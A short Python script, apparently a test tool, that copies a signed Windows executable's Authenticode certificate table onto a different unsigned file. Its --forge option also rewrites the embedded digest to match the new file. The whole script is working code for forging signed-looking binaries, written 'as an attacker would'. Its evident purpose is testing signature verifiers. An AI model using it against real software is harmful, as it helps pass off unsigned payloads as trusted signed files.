#!/usr/bin/env python3
"""Puts another payload inside a signed file's signed range, as an attacker would: the
bytes of UNSIGNED (a launcher packed with other files), then SIGNED's certificate table,
moved to the new end, the security directory pointed at it. With --forge the digest in
the signature's SpcIndirectDataContent is replaced by the new file's own Authenticode
digest as well, so that only the signer's signature over that content tells. Prints
the digest the signature holds and the new file's, each computed here (hashlib over the
file up to the table, without the CheckSum field and the security directory entry).
Usage: swap_payload.py [--forge] OUTPUT SIGNED UNSIGNED
"""
import hashlib
import struct
import sys

ALGORITHMS = {20: "sha1", 32: "sha256", 48: "sha384", 64: "sha512"}


def security_entry(data):
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    optional = pe + 4 + 20
    magic = struct.unpack_from("<H", data, optional)[0]
    return optional + 64, optional + (96 if magic == 0x10B else 112) + 8 * 4


def authenticode_digest(data, name):
    checksum, security = security_entry(data)
    offset = struct.unpack_from("<I", data, security)[0]
    h = hashlib.new(name)
    h.update(data[:checksum])
    h.update(data[checksum + 4:security])
    h.update(data[security + 8:offset])
    return h.digest()


def main():
    args = sys.argv[1:]
    forge = args[0] == "--forge"
    if forge:
        args = args[1:]
    output, signed_path, unsigned_path = args
    signed = open(signed_path, "rb").read()
    data = bytearray(open(unsigned_path, "rb").read())
    _, security = security_entry(signed)
    offset, size = struct.unpack_from("<II", signed, security)
    table = signed[offset:offset + size]
    # The signed digest is the one for which the original file's own digest is found
    # inside the table.
    for length, name in ALGORITHMS.items():
        old = authenticode_digest(signed, name)
        if table.find(old) >= 0:
            break
    else:
        sys.exit("swap_payload.py: no digest of %s found in its signature" % signed_path)
    struct.pack_into("<II", data, security, len(data), size)
    data += table
    new = authenticode_digest(data, name)
    if forge:
        at = len(data) - size + table.find(old)
        data[at:at + length] = new
    open(output, "wb").write(data)
    print(old.hex(), new.hex())


if __name__ == "__main__":
    main()
